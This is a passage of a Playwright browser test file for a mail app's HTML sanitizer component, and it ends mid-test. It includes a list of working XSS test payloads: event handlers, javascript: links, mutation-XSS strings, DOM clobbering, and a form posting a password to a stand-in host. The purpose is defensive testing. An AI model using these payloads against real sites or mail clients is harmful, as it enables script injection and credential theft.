// The HTML sanitizer in a real browser (under happy-dom DOMPurify cleans nothing). The app's own
// SafeHtml component and its sanitizer are built from their sources, as the app builds them, into a
// small page that shows one text through the component, the way the app does (v-html). The page is
// served through a routed request on the stand-in's origin; nothing of it reaches the app's build.
import { fileURLToPath } from 'node:url'
import { build, type Plugin, type Rollup } from 'vite'
import vue from '@vitejs/plugin-vue'
import type { Page } from '@playwright/test'
import { test, expect } from './fixtures'
import { line, touch } from './mailHelpers'

/**
 * Resolved from this file's own address, two levels up and into src, so the result does not depend
 * on the directory the tests are started from. It becomes the `@` alias of the build, which is how
 * the harness imports reach the app's sources.
 */
const SRC = fileURLToPath(new URL('../../src', import.meta.url))
/**
 * This id matches no file on disk. The build names it as its input and the plugin below answers
 * for it, so both have to use the same string.
 */
const ENTRY = 'virtual:safe-html-harness'

// The page's script: SafeHtml mounted once; `show` swaps its text, its zoom and its way of showing;
// `raw` inserts a text unsanitized (to see that the checks below would notice a handler that runs).
const ENTRY_CODE = `
import { createApp, h, nextTick, reactive } from 'vue'
import SafeHtml from '@/components/SafeHtml/SafeHtml.vue'
import { sanitizeHtml, frameDocument } from '@/components/SafeHtml/sanitize'
import { applyLanguage } from '@/locale'
const state = reactive({ html: '', zoom: 1, inline: false })
const links = []
// The app's texts in its default language, as the app has them before it mounts anything.
applyLanguage('zh-Hans').then(() => {
createApp({ render: () => h(SafeHtml, { html: state.html, zoom: state.zoom, inline: state.inline, onLink: (href) => links.push(href) }) }).mount('#root')
window.harness = {
  links,
  sanitize: sanitizeHtml,
  frameDocument,
  show(text, opts = {}) { state.inline = !!opts.inline; state.zoom = opts.zoom ?? 1; state.html = text; return nextTick() },
  zoom(z) { state.zoom = z; return nextTick() },
  raw(text) { document.getElementById('raw').innerHTML = text },
}
})
`

/**
 * Supplies the harness script from memory in two steps: the entry id is resolved to a private id,
 * and that private id is loaded as ENTRY_CODE. For other ids both hooks return undefined, which
 * passes the question on to the next plugin or to Vite's own file lookup.
 */
function harnessEntry(): Plugin {
  return {
    name: 'safe-html-harness',
    // The leading null byte is Rollup's convention for virtual modules: it keeps other plugins and
    // the file system lookup from treating the id as a path. `load` must test for the same
    // prefixed form, or the entry would be found but have no content.
    resolveId: (id) => (id === ENTRY ? '\0' + ENTRY : undefined),
    load: (id) => (id === '\0' + ENTRY ? ENTRY_CODE : undefined),
  }
}

/**
 * Holds the promise rather than its result, so a call made while the build is still running joins
 * that build instead of starting a second one.
 */
let bundle: Promise<{ code: string; css: string }> | undefined

/** The harness script and the components' styles, built once per worker (about a second). */
function harnessScript(): Promise<{ code: string; css: string }> {
  // With `configFile` and `envFile` off, nothing comes from the project's Vite config or its env
  // files. What the components need to compile therefore has to be listed here: the Vue plugin,
  // the `@` alias and the Vue define.
  bundle ??= build({
    configFile: false,
    envFile: false,
    logLevel: 'silent',
    root: fileURLToPath(new URL('../..', import.meta.url)),
    plugins: [vue(), harnessEntry()],
    resolve: { alias: { '@': SRC } },
    define: { __VUE_PROD_DEVTOOLS__: 'false' },
    build: { write: false, minify: false, modulePreload: false, rollupOptions: { input: ENTRY, output: { format: 'es', inlineDynamicImports: true } } },
  }).then((out) => {
    // Vite gives back one output or an array of them, so both are brought to an array. The cast
    // leaves out the watcher Vite can also return, which needs a watch option that is not set
    // here.
    const outputs = (Array.isArray(out) ? out : [out]) as Rollup.RollupOutput[]
    // `inlineDynamicImports` folds dynamically imported modules into the entry, so this one chunk
    // is the complete script. A second chunk would not reach the page, because the route in
    // openHarness serves just `harness.js`.
    const chunk = outputs.flatMap((o) => o.output).find((f): f is Rollup.OutputChunk => f.type === 'chunk' && f.isEntry)
    if (!chunk) throw new Error('the harness build gave no entry chunk')
    // The build emits the components' styles as CSS assets that the script does not insert itself.
    // They are joined here so that openHarness can write them into the page's head.
    const css = outputs
      .flatMap((o) => o.output)
      .filter((f): f is Rollup.OutputAsset => f.type === 'asset' && f.fileName.endsWith('.css'))
      .map((f) => String(f.source))
      .join('\n')
    return { code: chunk.code, css }
  })
  return bundle
}

/**
 * The elements here are landmarks for the checks. `#before` and `#after` must stay visible and on
 * top, and the paragraph colour rgb(10, 20, 30) would change if a mail's `p` rule leaked out of
 * the frame. `#raw` lies outside the component and takes the unsanitized text of the control test.
 * The page sets no content policy of its own, so a handler that gets through inline can really
 * run.
 */
const PAGE = `<!doctype html><html><head><meta charset="utf-8"><title>SafeHtml</title>
<meta name="viewport" content="width=device-width, initial-scale=1.0, maximum-scale=1.0, user-scalable=no">
<style>body{margin:0;font:16px sans-serif}#before{height:40px;margin:0}p{color:rgb(10,20,30)}</style></head>
<body><p id="before">above</p><div id="root"></div><p id="after">below</p><div id="raw"></div><script type="module" src="./harness.js"></script></body></html>`

// Hosts the hostile texts reach for: pictures may come from the first, nothing from the second.
const PICTURES = 'https://pictures.example/'
/**
 * A bare host name, without a scheme, because the checks look for it anywhere inside a requested
 * address. The `.invalid` ending is reserved and resolves to no real host.
 */
const ELSEWHERE = 'elsewhere.invalid'
// A 40×30 PNG.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAACgAAAAeCAIAAADRv8uKAAAAK0lEQVR4nO3NMQ0AAAgDsNlAMpa5kAFHk/5N9ZyIWCwWi8VisVgsFov/xgtUc4uq1bUEtwAAAABJRU5ErkJggg==',
  'base64',
)

/**
 * The arrays are filled by listeners for as long as the page lives. A test keeps the object it got
 * from openHarness and reads it after acting, so an entry may still arrive between two checks.
 */
interface Watch {
  /**
   * Messages of the dialogs that opened. The hostile texts alert their own name, so a failed
   * comparison tells which handler ran.
   */
  dialogs: string[]
  /**
   * Addresses that a frame moved to after the harness was ready; the first load of the page is not
   * among them.
   */
  navigations: string[]
  /** Every address that reached the network (a request the policy blocks never does). */
  requests: string[]
  /**
   * Addresses as they stood when the new page was reported, possibly still blank. The checks
   * therefore ask for an empty list rather than for particular addresses.
   */
  popups: string[]
}

/**
 * Opens the harness page on `origin`, which is given without a trailing slash, and returns the
 * running record of what the page does. The order matters: routes come before `goto`, since the
 * page itself exists only as a routed answer, and the navigation listener comes last, so that this
 * first load does not count. `pictureDelayMs` holds back the pictures and leaves the other answers
 * immediate.
 */
async function openHarness(page: Page, origin: string, opts: { pictureDelayMs?: number } = {}): Promise<Watch> {
  const { code: script, css } = await harnessScript()
  const base = `${origin}/__safe-html__/`
  const watch: Watch = { dialogs: [], navigations: [], requests: [], popups: [] }
  // Anything else the hostile texts ask for (frames, styles, fonts) gets nothing.
  await page.route('**/*', async (route) => {
    const url = route.request().url()
    // The page and its script are left out, so the list holds what the shown texts and the
    // component ask for. A request is noted before it is answered, so one that ends in a 404
    // counts as well.
    if (url !== base && url !== base + 'harness.js') watch.requests.push(url)
    // The components' styles are added at the end of the head, after the page's own style, so they
    // win where both are equally specific.
    if (url === base) return route.fulfill({ contentType: 'text/html', body: PAGE.replace('</head>', `<style>${css}</style></head>`) })
    if (url === base + 'harness.js') return route.fulfill({ contentType: 'text/javascript', body: script })
    // Two places yield a picture: the sender's host and the app server's static path. The file
    // name is not looked at, so even `brand.woff2` gets the PNG; the tests ask whether the font
    // was requested, not whether it was usable.
    if (url.startsWith(PICTURES) || url.startsWith(`${origin}/quillora/sys/common/static/`)) {
      if (opts.pictureDelayMs) await new Promise((r) => setTimeout(r, opts.pictureDelayMs))
      // After a delay the document that asked may already be gone, and `fulfill` then rejects.
      // That is swallowed here, as it says nothing about the sanitizer.
      return route.fulfill({ contentType: 'image/png', body: PNG }).catch(() => undefined)
    }
    // Answering instead of letting the request through keeps the run off the real network. The 404
    // also makes `<img src="x">` fail to load, which is what would fire an `onerror` that
    // survived.
    return route.fulfill({ status: 404, body: '' })
  })
  // Once a dialog listener exists, Playwright no longer dismisses dialogs by itself, and an open
  // `alert` blocks the page. Without the dismissal below, a handler that ran would hang the test
  // instead of showing up in the list.
  page.on('dialog', (d) => {
    watch.dialogs.push(d.message())
    void d.dismiss()
  })
  // Listens on the context, not the page, so that a window opened without a link back to its
  // opener is noticed too. The test's own page already exists at this point and is not reported.
  page.context().on('page', (p) => watch.popups.push(p.url()))
  await page.goto(base)
  // The load event is not enough: the entry sets `window.harness` after the language texts have
  // loaded, which can be later than the end of `goto`.
  await page.waitForFunction(() => 'harness' in window)
  page.on('framenavigated', (f) => {
    // The body's own frame taking up its document is expected; anything else moving is not.
    if (f !== page.mainFrame() && f.url() === 'about:srcdoc') return
    watch.navigations.push(f.url())
  })
  return watch
}

/**
 * The type of the object that ENTRY_CODE puts on `window`. That code is a string, so the compiler
 * does not compare the two; a change to a method there has to be repeated here by hand.
 */
interface Harness {
  links: string[]
  show(text: string, opts?: { zoom?: number; inline?: boolean }): Promise<void>
  zoom(z: number): Promise<void>
  raw(text: string): void
  frameDocument(text: string): string
}

const FRAME = 'iframe.safe-html__frame'

/** Shows `html` and waits until the frame (when there is one) has taken up and measured its document. */
async function show(page: Page, html: string, opts: { zoom?: number; inline?: boolean } = {}): Promise<void> {
  // The callback runs in the browser and cannot see this function's variables, so text and options
  // travel as arguments. The harness returns `nextTick()`, which means that Vue has updated the
  // page when this line is done.
  await page.evaluate(([text, o]) => (window as unknown as { harness: Harness }).harness.show(text, o), [html, opts] as const)
  // Inline text is part of the page as soon as Vue has updated it, and there is no second document
  // to wait for. Its pictures may still be loading.
  if (opts.inline) return
  await page.waitForFunction((sel) => {
    const f = document.querySelector<HTMLIFrameElement>(sel)
    // No frame is a valid outcome, for instance for a blank text, and must not end in a timeout.
    if (!f) return true
    // Three conditions, each against a different early moment. The address rules out the blank
    // document a new frame starts with. `complete` means that its pictures have loaded or failed.
    // The visibility on the frame element is the component's sign that the height has been set.
    return f.contentDocument?.URL === 'about:srcdoc' && f.contentDocument.readyState === 'complete' && f.style.visibility === 'visible'
  }, FRAME)
}

// Each hostile text names what it would do in `window.__pwned` and in `alert`.
const PWN = (name: string) => `window.__pwned='${name}';alert('${name}')`

/**
 * Pairs of a name and a text, each run twice below, in the frame and in the page. The name becomes
 * part of the test title, so it must be unique within the list. The class `tap` marks what the
 * test clicks; texts without it are expected to act by themselves.
 */
const HOSTILE: [string, string][] = [
  ['a script element', `<p>hello</p><script>${PWN('script')}</script>`],
  ['an image with onerror', `<img src="x" onerror="${PWN('onerror')}">`],
  ['an svg with onload', `<svg onload="${PWN('svg-onload')}"><circle r="5"></circle></svg>`],
  ['a body with onload', `<body onload="${PWN('body-onload')}"><p>text</p></body>`],
  ['a div with onclick', `<div class="tap" onclick="${PWN('onclick')}">tap me</div>`],
  ['a details element with ontoggle', `<details open ontoggle="${PWN('ontoggle')}"><summary>s</summary>x</details>`],
  ['an autofocus input with onfocus', `<input autofocus onfocus="${PWN('onfocus')}">`],
  ['a javascript: link', `<a class="tap" href="javascript:${PWN('js-link')}">tap</a>`],
  ['a javascript: link in mixed case with blanks and entities', `<a class="tap" href=" &#14; JaVa&#x53;cript&colon;${PWN('js-entity')}">tap</a>`],
  ['a data: link to a page with a script', `<a class="tap" href="data:text/html,<script>${PWN('data-link')}</script>">tap</a>`],
  ['a link that aims at the top window', `<a class="tap" target="_top" href="https://${ELSEWHERE}/top">tap</a><a class="tap" target="_blank" href="https://${ELSEWHERE}/blank">tap</a>`],
  ['an svg link with xlink:href', `<svg><a class="tap" xlink:href="javascript:${PWN('xlink')}"><text y="20">tap</text></a></svg>`],
  ['a script inside svg', `<svg><script>${PWN('svg-script')}</script></svg>`],
  ['an svg animate that sets href', `<svg><a class="tap"><animate attributeName="href" values="javascript:${PWN('animate')}"/><text y="20">tap</text></a></svg>`],
  ['svg with a foreignObject holding a frame', `<svg><foreignObject width="100" height="50"><iframe srcdoc="<script>parent.${PWN('foreign')}</script>"></iframe></foreignObject></svg>`],
  ['mutation XSS through MathML and style', `<math><mtext><table><mglyph><style><img src=x onerror="${PWN('mxss-math')}">`],
  ['mutation XSS through noscript', `<noscript><p title="</noscript><img src=x onerror=${PWN('mxss-noscript')}>"></noscript>`],
  ['mutation XSS through a closing style in svg', `<svg></p><style><a id="</style><img src=1 onerror=${PWN('mxss-svg-style')}>">`],
  ['a form with javascript: action and formaction', `<form action="javascript:${PWN('form')}"><input class="tap" type="submit" formaction="javascript:${PWN('formaction')}" value="go"><button class="tap" formaction="javascript:${PWN('button')}">go</button></form>`],
  ['a button with formaction outside a form', `<button class="tap" form="x" formaction="javascript:${PWN('formaction-out')}">go</button>`],
  ['a form that posts a password elsewhere', `<form action="https://${ELSEWHERE}/collect" method="post"><input name="password" value="secret"><input class="tap" type="submit" value="Log in"></form>`],
  ['a meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${PWN('meta')}"><meta http-equiv="refresh" content="0;url=https://${ELSEWHERE}/">`],
  ['a meta refresh in the head of a whole page', `<!DOCTYPE html><html><head><meta http-equiv="refresh" content="0;url=https://${ELSEWHERE}/"></head><body><p>page</p></body></html>`],
  ['an iframe with srcdoc', `<iframe srcdoc="<script>parent.${PWN('srcdoc')}</script>"></iframe>`],
  ['an iframe with a javascript: address', `<iframe src="javascript:parent.${PWN('iframe-js')}"></iframe>`],
  ['a frameset', `<frameset><frame src="javascript:parent.${PWN('frame')}"></frameset>`],
  ['an object and an embed', `<object data="javascript:${PWN('object')}"></object><embed src="javascript:${PWN('embed')}">`],
  ['a style that hides the app and imports more', `<p>text</p><style>@import url(https://${ELSEWHERE}/x.css); body{display:none} #before,#after{display:none}</style>`],
  ['a closing style that escapes into markup', `<style></style><img src=x onerror=${PWN('style-escape')}></style>`],
  ['a style address with a script', `<div style="background:url(javascript:${PWN('css-url')})">x</div><div style="width:expression(${PWN('expression')})">y</div>`],
  ['a base and a link element', `<base href="https://${ELSEWHERE}/"><link rel="stylesheet" href="https://${ELSEWHERE}/x.css"><link rel="prefetch" href="https://${ELSEWHERE}/p"><a class="tap" href="page">rel</a>`],
  ['a template holding a script', `<template><script>${PWN('template')}</script><img src=x onerror="${PWN('template-img')}"></template>`],
  ['names that clobber the document', `<img name="getElementById" src="data:,"><form name="cookie"></form><img id="harness" name="body"><img name="documentElement"><a id="defaultView" name="addEventListener"></a>`],
  ['a fixed overlay over the whole screen', `<div class="tap" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:red">you have won</div><p>mail</p>`],
]

/**
 * Used as a selector inside the browser. `style` and `meta` stand in the list although a mail
 * frame holds some of them: dangerousLeft exempts those there, while inline text may keep neither.
 */
const DANGEROUS_ELEMENTS = 'script, iframe, frame, frameset, object, embed, form, input, button, select, textarea, meta, link, base, style, template, noscript, animate, set'

/**
 * What stayed in the shown text that could run or reach out: in the page (inline) or in the frame's
 * document, whose own head (character set, policy, referrer, base target and default style) is left
 * out, and whose <style> elements are allowed.
 */
async function dangerousLeft(page: Page, inline: boolean): Promise<string[]> {
  // Collects a short description for each finding instead of stopping at the first, so a failed
  // comparison with the empty list prints everything that stayed, such as `<form>` or
  // `img[onerror]`.
  return page.evaluate(
    ([selector, inPage]) => {
      const found: string[] = []
      let roots: Element[]
      let skip = (_el: Element) => false
      if (inPage) roots = [document.querySelector('.safe-html')!]
      else {
        const doc = document.querySelector('iframe')?.contentDocument
        // Without a frame there is no shown document to search, so nothing can have stayed in it.
        if (!doc) return []
        // The first five children of the head are taken as the frame's own, and whatever follows
        // counts as the mail's. A meta refresh in sixth place is thus reported. The number has to
        // follow the component: if its head became shorter, an element of the mail would slip into
        // the exempted five.
        const own = Array.from(doc.head.children).slice(0, 5)
        skip = (el) => own.includes(el) || el.localName === 'style'
        roots = [doc.documentElement]
      }
      for (const root of roots) {
        for (const el of root.querySelectorAll(selector)) if (!skip(el)) found.push(`<${el.localName}>`)
        // `querySelectorAll` finds descendants only, so the root is added by hand. In the frame
        // the root is the `html` element, whose attributes can come from the mail.
        for (const el of [root, ...root.querySelectorAll('*')]) {
          if (skip(el)) continue
          for (const attr of el.attributes) {
            // Blanks and control characters are removed and case is levelled before the test,
            // because browsers skip leading ones and tabs or line breaks inside an address. The
            // mixed-case sample, which begins with a blank and character 14, becomes `javascript:`
            // this way and is recognised.
            const value = attr.value.replace(/[\u0000-\u0020]/g, '').toLowerCase()
            if (/^on/i.test(attr.name)) found.push(`${el.localName}[${attr.name}]`)
            if (['srcdoc', 'formaction', 'action', 'http-equiv', 'target'].includes(attr.name)) found.push(`${el.localName}[${attr.name}]`)
            // Tested on every attribute and not just on `href`, so `xlink:href` or the `values` of
            // an animation are covered too. Of the data addresses only HTML pages count, since
            // embedded pictures are allowed.
            if (/^(javascript|vbscript):|^data:text\/html/.test(value)) found.push(`${el.localName}[${attr.name}=${attr.value}]`)
            // (In the frame no style can run anything, and boxes stay inside it.)
            if (inPage && attr.name === 'style' && /position|javascript|expression/i.test(attr.value)) found.push(`${el.localName}[style=${attr.value}]`)
            // An id or name from the text may not stay as written, because browsers expose such
            // elements as properties of `document` and `window`. With the prefix, `veil` becomes
            // `user-content-veil` and cannot take the place of something the app uses.
            if ((attr.name === 'id' || attr.name === 'name') && !attr.value.startsWith('user-content-')) found.push(`${el.localName}[${attr.name}=${attr.value}]`)
          }
        }
      }
      return found
    },
    [DANGEROUS_ELEMENTS, inline] as const,
  )
}

/**
 * Looks in both windows: a handler inside the frame sets the mark on the frame's window, one in
 * the page sets it on the page's. Unset marks are filtered out, so an empty list means that
 * nothing ran.
 */
const pwned = (page: Page) =>
  page.evaluate(() => {
    type W = { __pwned?: string }
    const frameWindow = document.querySelector('iframe')?.contentWindow as W | null | undefined
    return [(window as unknown as W).__pwned, frameWindow?.__pwned].filter(Boolean)
  })

/**
 * Gives a copy of the addresses handed to the holder so far, in click order. Showing another text
 * does not empty the list.
 */
const harnessLinks = (page: Page) => page.evaluate(() => (window as unknown as { harness: Harness }).harness.links)

test.describe('SafeHtml in the browser', () => {
  // The control for the hostile cases: if this failed, their empty results would prove nothing. It
  // uses an image with `onerror` because a script element inserted through `innerHTML` does not
  // run in any case.
  test('the checks see a handler that runs when the text is not sanitized', async ({ page, server }) => {
    await openHarness(page, server.url)
    await page.evaluate((html) => (window as unknown as { harness: Harness }).harness.raw(html), `<img src="x" onerror="window.__pwned='raw'">`)
    await expect.poll(() => pwned(page)).toEqual(['raw'])
  })

  test('a mail body shows in a frame that runs no script, under a strict policy', async ({ page, server }) => {
    await openHarness(page, server.url)
    await show(page, '<p>hello</p>')
    const frame = page.locator(FRAME)
    await expect(frame).toHaveCount(1)
    // Sorted, so the order of the tokens is free but the set is exact; an added `allow-scripts`
    // would fail here. `allow-same-origin` is what lets the page, and these checks, read the
    // frame's document.
    const sandbox = (await frame.getAttribute('sandbox'))!.split(/\s+/).sort()
    expect(sandbox).toEqual(['allow-popups', 'allow-popups-to-escape-sandbox', 'allow-same-origin'])
    const head = await frame.evaluate((f: HTMLIFrameElement) => {
      const d = f.contentDocument!
      return { first: d.head.firstElementChild?.outerHTML, policy: d.head.querySelector('meta[http-equiv]')?.getAttribute('content'), scripts: d.querySelectorAll('script').length, compat: d.compatMode }
    })
    expect(head.policy).toContain("default-src 'none'")
    // No directive for scripts is wanted: without one, `default-src 'none'` applies to scripts,
    // whereas a `script-src` would replace it.
    expect(head.policy).not.toMatch(/script-src|unsafe-eval/)
    // The value browsers report in standards mode. A frame document without a doctype would report
    // `BackCompat` and lay out heights and tables by other rules.
    expect(head.compat).toBe('CSS1Compat')
    // The policy comes before anything of the mail, so it governs all of it.
    const order = await frame.evaluate((f: HTMLIFrameElement) => Array.from(f.contentDocument!.head.children).map((el) => el.localName + (el.getAttribute('http-equiv') ? `[${el.getAttribute('http-equiv')}]` : '')))
    expect(order.slice(0, 2)).toEqual(['meta', 'meta[Content-Security-Policy]'])
    await expect(page.frameLocator(FRAME).locator('p')).toHaveText('hello')
  })

  for (const inline of [false, true]) {
    const where = inline ? 'in the page' : 'in the frame'

    test(`keeps harmless markup and hands links to its holder (${where})`, async ({ page, server }) => {
      const watch = await openHarness(page, server.url)
      const html = `<h1>Title</h1><p>One <b>bold</b> <a class="tap" href="https://example.com/x">link</a> <a class="tap" href="mailto:a@b.example">mail</a></p><table><tr><td>cell</td></tr></table><img src="${PICTURES}i.png" alt="pic">`
      await show(page, html, { inline })
      const body = inline ? page.locator('.safe-html') : page.frameLocator(FRAME).locator('body')
      await expect(body.locator('h1')).toHaveText('Title')
      await expect(body.locator('b')).toHaveText('bold')
      await expect(body.locator('td')).toHaveText('cell')
      await expect(body.locator('img')).toHaveAttribute('alt', 'pic')
      // An ordinary click, as a reader would make it. The address has to arrive at the holder
      // unchanged, and the checks below make sure that the browser did not follow it as well.
      await body.locator('a').first().click()
      await body.locator('a').nth(1).click()
      expect(await harnessLinks(page)).toEqual(['https://example.com/x', 'mailto:a@b.example'])
      expect(new URL(page.url()).pathname).toBe('/__safe-html__/')
      expect(watch.popups).toEqual([])
      expect(watch.navigations).toEqual([])
    })

    for (const [name, html] of HOSTILE) {
      test(`nothing runs and nothing dangerous stays (${where}): ${name}`, async ({ page, server, pageErrors }) => {
        const watch = await openHarness(page, server.url)
        await show(page, html, { inline })
        // Tap whatever invites a tap, and let handlers of failed loads, focus and toggles come.
        const taps = inline ? page.locator('.safe-html .tap') : page.frameLocator(FRAME).locator('.tap')
        // `force` skips the check that the element is visible and uncovered, since several of
        // these are tiny or overlaid. An element that still cannot be clicked is no failure: the
        // test is about what a tap causes, not whether it lands.
        for (const el of await taps.all()) await el.click({ force: true, timeout: 2000 }).catch(() => undefined)
        // That nothing happens cannot be polled for, as it is true from the start. A fixed pause
        // gives late events their chance before the lists are read.
        await page.waitForTimeout(300)

        expect(await pwned(page)).toEqual([])
        expect(watch.dialogs).toEqual([])
        expect(watch.navigations).toEqual([])
        expect(watch.popups).toEqual([])
        expect(new URL(page.url()).pathname).toBe('/__safe-html__/')
        // Narrowed to the foreign host because other requests are legitimate here: `src="x"` is a
        // relative address and may well be asked for.
        expect(watch.requests.filter((u) => u.includes(ELSEWHERE))).toEqual([])
        expect(await dangerousLeft(page, inline)).toEqual([])
        // The app around it keeps its look, its document functions and its harness.
        expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
        await expect(page.locator('#before')).toBeVisible()
        await expect(page.locator('#after')).toBeVisible()
        // An element named `getElementById` would make `document.getElementById` an element, so
        // its type would be `object` instead of `function`. The same goes for `cookie` and for
        // what is reached through `document.body`.
        expect(await page.evaluate(() => typeof document.getElementById === 'function' && typeof document.cookie === 'string' && typeof document.body.appendChild === 'function')).toBe(true)
        expect(await page.evaluate(() => typeof (window as unknown as { harness: Harness }).harness.show)).toBe('function')
        // The frame's own document still answers the page's questions.
        if (!inline) {
          const frameDocOk = await page.evaluate(() => {
            const d = document.querySelector('iframe')?.contentDocument
            // Elements of the frame belong to the frame's own set of constructors, so the body is
            // compared with the `HTMLBodyElement` of its own window; against the page's class the
            // test would be false even for a sound document.
            return !d || (typeof d.getElementById === 'function' && d.body instanceof d.defaultView!.HTMLBodyElement && typeof d.addEventListener === 'function' && d.documentElement.localName === 'html')
          })
          expect(frameDocOk).toBe(true)
        }
        // A link that survived hands over no script address.
        const links = await harnessLinks(page)
        expect(links.filter((l) => /^\s*(javascript|data):/i.test(l))).toEqual([])
        expect(pageErrors).toEqual([])
      })
    }
  }

  test('a fixed overlay stays inside the frame, and in the page it is not fixed at all', async ({ page, server }) => {
    await openHarness(page, server.url)
    const overlay = `<p>mail</p><div id="veil" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:red">you have won</div>`
    await show(page, overlay)
    // Outside the frame's box the page's own elements are on top.
    for (const id of ['before', 'after']) {
      const box = (await page.locator(`#${id}`).boundingBox())!
      // Asks what lies on top at a point 5 px in from the left and halfway down. For `#before`, 40
      // px high at the top of the page, that is (5, 20); a veil that covered the page would be
      // returned instead of the paragraph.
      expect(await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.id, [box.x + 5, box.y + box.height / 2] as const)).toBe(id)
    }
    const frameBox = (await page.locator(FRAME).boundingBox())!
    const veil = (await page.frameLocator(FRAME).locator('#user-content-veil').boundingBox())!
    // Playwright gives boxes inside a frame in the coordinates of the main page, so the two can be
    // compared directly. The half pixel allows for fractional layout.
    expect(veil.y).toBeGreaterThanOrEqual(frameBox.y - 0.5)
    expect(veil.y + veil.height).toBeLessThanOrEqual(frameBox.y + frameBox.height + 0.5)
    // Escapes and comments in the property name do not hide it from the page's cleaning either.
    await show(page, `<div id="veil" style="position:fixed;inset:0;color:red">a</div><div id="veil2" style="p\\osition: fixed ; top:0">b</div><div id="veil3" style="POSITION/**/:absolute;background-position:left">c</div>`, { inline: true })
    // The three spellings are a plain declaration, an escaped letter (`p\osition` is `position` to
    // CSS) and upper case with a comment before the colon. `static` is the default, so it shows
    // that the declaration was dropped.
    for (const id of ['user-content-veil', 'user-content-veil2', 'user-content-veil3']) {
      expect(await page.locator(`#${id}`).evaluate((el) => getComputedStyle(el).position)).toBe('static')
    }
    // The cleaning must take out single declarations and not the whole attribute: `color:red`
    // stood beside the removed `position`. In the same way `background-position` has to survive
    // although it contains the forbidden name.
    expect(await page.locator('#user-content-veil').evaluate((el) => getComputedStyle(el).color)).toBe('rgb(255, 0, 0)')
    expect(await page.locator('#user-content-veil3').getAttribute('style')).toContain('background-position')
  })

  for (const inline of [false, true]) {
    const where = inline ? 'in the page' : 'in the frame'
    test(`nothing from the sender's servers loads until "Show pictures"; then pictures and fonts do, nothing else (${where})`, async ({ page, server }) => {
      const watch = await openHarness(page, server.url)
      // Each way of embedding a picture gets its own file name, so the list of requests tells
      // which of them loaded.
      const remote = (name: string) => `${PICTURES}${name}`
      // The sources fall into three groups: the app's own server and data addresses, which show at
      // once; the sender's host, which waits for the button; and the second host, used for media,
      // a ping and a style import, which stays out even afterwards. The `<style>` part is for the
      // frame only, as inline text keeps no style elements.
      const html =
        `<img id="pic" src="${remote('a.png')}"><img id="own" src="/quillora/sys/common/static/mail/a.png"><img id="inline" src="data:image/png;base64,${PNG.toString('base64')}"><img id="cid" src="cid:logo@mail">` +
        `<img id="set" srcset="${remote('s1.png')} 1x, ${remote('s2.png')} 2x" alt="set"><picture><source srcset="${remote('source.png')}"><img alt="pictured"></picture>` +
        `<div style="background:url(${remote('bg.png')});width:10px;height:10px"></div><table background="${remote('table.png')}"><tr><td>cell</td></tr></table>` +
        `<div style="background-image:url(&quot;${remote('quoted.png')}&quot;);width:10px;height:10px"></div>` +
        (inline
          ? ''
          : `<style>.hero{background-image:url(${remote('css.png')});width:10px;height:10px} @font-face{font-family:brand;src:url(${remote('brand.woff2')})} .brand{font-family:brand} @import url(https://${ELSEWHERE}/i.css);</style><div class="hero"></div><p class="brand">brand text</p>`) +
        `<video src="https://${ELSEWHERE}/v.mp4" autoplay></video><audio src="https://${ELSEWHERE}/a.mp3" autoplay></audio>` +
        `<svg><image href="${remote('svg.png')}" width="10" height="10"/></svg><a ping="https://${ELSEWHERE}/ping" class="tap" href="https://example.com/">x</a>`
      await show(page, html, { inline })
      const body = inline ? page.locator('.safe-html') : page.frameLocator(FRAME).locator('body')
      // The inline pictures and the app server's own show at once.
      const widths = () => body.locator('#user-content-own, #user-content-inline').evaluateAll((imgs: HTMLImageElement[]) => imgs.map((i) => i.naturalWidth))
      // `naturalWidth` is 0 until a picture has been decoded and 40 for the test PNG, so this
      // shows that both really arrived and not merely that their elements exist.
      await expect.poll(widths).toEqual([40, 40])
      await page.waitForTimeout(500)
      expect(watch.requests.filter((u) => u.startsWith(PICTURES))).toEqual([])
      // Also proves that the recording works, without which the empty result just above would mean
      // little.
      expect(watch.requests).toContain(`${server.url}/quillora/sys/common/static/mail/a.png`)
      const bar = page.locator('.safe-html-remote')
      await expect(bar).toBeVisible()
      await expect(bar.locator('[data-action="show-pictures"]')).toHaveText('显示图片')
      // The bar lies outside the text: the holder is as before, above it or beside it nothing moves.
      expect(await bar.evaluate((el) => el.nextElementSibling?.classList.contains('safe-html'))).toBe(true)

      await bar.locator('[data-action="show-pictures"]').click()
      await expect(bar).toHaveCount(0)
      await expect.poll(() => body.locator('#user-content-pic').evaluate((i: HTMLImageElement) => i.naturalWidth)).toBe(40)
      // (The srcset gives the candidate of the screen's density.)
      await expect.poll(() => watch.requests.some((u) => u === remote('s1.png') || u === remote('s2.png'))).toBe(true)
      const wanted = ['a.png', 'bg.png', 'quoted.png', 'table.png', 'svg.png', ...(inline ? [] : ['css.png', 'brand.woff2'])].map(remote)
      // The filter leaves the addresses not yet requested, so polling for an empty list waits for
      // the slowest one, and a timeout prints those that are missing.
      await expect.poll(() => wanted.filter((u) => !watch.requests.includes(u))).toEqual([])
      await body.locator('.tap').click()
      // Comes after the button and a click on the link with `ping`: the reader's consent covers
      // pictures and fonts, but not video, audio, imported styles or tracking pings.
      expect(watch.requests.filter((u) => u.includes(ELSEWHERE))).toEqual([])

      // Another text starts without the reader's choice.
      const before = watch.requests.length
      await show(page, `<p>next</p><img src="${remote('next.png')}">`, { inline })
      await expect(bar).toBeVisible()
      await page.waitForTimeout(300)
      expect(watch.requests.slice(before).filter((u) => u.startsWith(PICTURES))).toEqual([])
    })
  }

  test('a text without remote content shows no pictures bar; one whose escaped CSS the cleaning cannot read still gets it', async ({ page, server }) => {
    const watch = await openHarness(page, server.url)
    // The picture is embedded and the remote address belongs to a link, which loads nothing until
    // it is followed. Neither may bring up the bar.
    await show(page, `<p>plain</p><img src="data:image/png;base64,${PNG.toString('base64')}"><a href="https://example.com/">a link is no picture</a>`)
    await page.waitForTimeout(300)
    await expect(page.locator('.safe-html-remote')).toHaveCount(0)
    // "\68ttps" is "https" to the browser: the policy stops it, and the reader is told.
    await show(page, `<style>.x{background:url(\\68ttps://pictures.example/esc.png);width:10px;height:10px}</style><div class="x"></div>`)
    await expect(page.locator('.safe-html-remote')).toBeVisible()
